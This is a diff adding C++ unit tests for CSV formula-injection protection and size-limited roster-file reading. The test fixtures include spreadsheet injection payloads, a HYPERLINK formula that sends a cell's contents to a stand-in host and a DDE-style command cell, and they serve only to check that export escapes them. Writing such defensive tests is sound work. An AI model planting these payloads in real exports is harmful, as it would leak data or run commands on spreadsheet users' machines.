@@ -1,7 +1,11 @@
 // The CSV reader of logingate-db.
 
 #include "csv.h"
+#include "rosterfile.h"
 
+#include <QFile>
+#include <QStringEncoder>
+#include <QTemporaryDir>
 #include <gtest/gtest.h>
 
 namespace {
@@ -82,6 +86,71 @@ TEST(Csv, Records)
             EXPECT_EQ(records[i].error, c.records[i].error);
         }
     }
+}
+
+// A cell export protects reads back exactly, and no protected cell starts as a formula; a cell
+// that export did not protect is read as it is.
+TEST(Csv, FormulaCellsRoundTrip)
+{
+    const std::vector<std::pair<QString, QString>> written = {
+        {QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&B3,\"点我\")"),
+         QStringLiteral("'=HYPERLINK(\"http://example.invalid/?\"&B3,\"点我\")")},
+        {QStringLiteral("+x|' /C y'!A0"), QStringLiteral("'+x|' /C y'!A0")},
+        {QStringLiteral("-1"), QStringLiteral("'-1")},
+        {QStringLiteral("@at"), QStringLiteral("'@at")},
+        {QStringLiteral("\tab"), QStringLiteral("'\tab")},
+        {QStringLiteral("\rcr"), QStringLiteral("'\rcr")},
+        {QStringLiteral("'Ann"), QStringLiteral("''Ann")},
+        {QStringLiteral("'=x"), QStringLiteral("''=x")},
+        {QStringLiteral("''"), QStringLiteral("'''")},
+        {QStringLiteral("'"), QStringLiteral("''")},
+        {QStringLiteral("O'Brien"), QStringLiteral("O'Brien")},
+        {QStringLiteral("a=b"), QStringLiteral("a=b")},
+        {QStringLiteral("张三"), QStringLiteral("张三")},
+        {QString(), QString()},
+    };
+    for (const auto &[text, cell] : written) {
+        SCOPED_TRACE(text.toStdString());
+        EXPECT_EQ(csv::protectedCell(text), cell);
+        EXPECT_FALSE(csv::startsLikeFormula(cell));
+        for (const char *codec : {"UTF-8", "GB18030"}) {
+            QStringEncoder encode(codec);
+            QByteArray field = encode.encode(cell);
+            csv::unprotect(field);
+            QStringEncoder again(codec);
+            EXPECT_EQ(field, QByteArray(again.encode(text))) << codec;
+        }
+    }
+    // Cells from elsewhere that export would not write: each is read as it is.
+    for (const QByteArray &cell : {QByteArray("'Ann"), QByteArray("'"), QByteArray("'1"), QByteArray("O'Brien")}) {
+        QByteArray field = cell;
+        csv::unprotect(field);
+        EXPECT_EQ(field, cell);
+    }
+}
+
+// The read stops once it holds more than the limit, for a file whose size says less than it
+// holds (a file of /proc says 0); up to the limit, the whole file is read.
+TEST(RosterFile, ReadStopsPastTheLimit)
+{
+    const auto never = [] { return false; };
+    const csv::FileRead over = csv::readRosterFile(QStringLiteral("/proc/self/maps"), never, 64);
+    EXPECT_EQ(over.result, csv::FileRead::Result::Refused);
+    EXPECT_EQ(over.refusal, QStringLiteral("/proc/self/maps is more than 64 bytes, over the 64 bytes a roster may be"));
+    EXPECT_TRUE(over.bytes.isEmpty());
+
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("r.csv"));
+    QFile f(path);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(QByteArray(100, 'x'));
+    f.close();
+    const csv::FileRead exact = csv::readRosterFile(path, never, 100);
+    EXPECT_EQ(exact.result, csv::FileRead::Result::Read);
+    EXPECT_EQ(exact.bytes, QByteArray(100, 'x'));
+    const csv::FileRead bySize = csv::readRosterFile(path, never, 99);
+    EXPECT_EQ(bySize.result, csv::FileRead::Result::Refused);
+    EXPECT_EQ(bySize.refusal, path + QStringLiteral(" is 100 bytes, over the 99 bytes a roster may be"));
 }
 
 } // namespace
